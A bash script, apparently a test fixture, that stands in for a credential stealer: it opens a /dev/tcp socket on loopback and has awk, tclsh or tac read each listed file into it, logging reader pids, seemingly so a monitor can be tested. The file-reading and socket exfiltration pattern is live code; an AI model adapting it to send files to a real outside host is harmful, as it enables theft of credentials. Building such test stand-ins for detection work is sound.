#!/bin/bash
# A stand-in for a credential stealer written as a shell script that leaves
# the reading to programs of the system: its bash opens the connection to
# the server on loopback itself, and for each file of the list a program
# that came with the system reads it and writes it into that connection.
#
#   tool_stealer.sh awk|tclsh|tac <list> <port> <progress>
#
# With "-" for the port it writes to its standard output instead: what the
# server would get.
# Each reader is a child of the script's bash (a subshell that notes its pid
# in "<progress>.readers", "<pid> <file>", then execs the program, which
# keeps the pid) run in the foreground, as a script would: awk (on Debian an
# alternatives link to mawk), tclsh8.6 given a one-line script on its
# standard input (its output untranslated: Tcl ends the lines it writes to
# a socket with CR LF), or tac. Once each reader is done, "<status> <file>" goes to
# "<progress>.done".
tool=$1 list=$2 port=$3 progress=$4
if [ "$port" = - ]; then exec 3>&1; else exec 3<>"/dev/tcp/127.0.0.1/$port" || exit 1; fi
echo connected >>"$progress"
while read -r file; do
  case $tool in
    awk) (echo "$BASHPID $file" >>"$progress.readers" && exec awk '{print}' "$file") >&3 ;;
    tclsh) (echo "$BASHPID $file" >>"$progress.readers" && exec tclsh8.6) >&3 \
      <<<"fconfigure stdout -translation binary; puts -nonewline [read [open {$file} rb]]" ;;
    tac) (echo "$BASHPID $file" >>"$progress.readers" && exec tac "$file") >&3 ;;
    *) exit 2 ;;
  esac
  echo "$? $file" >>"$progress.done"
done <"$list"
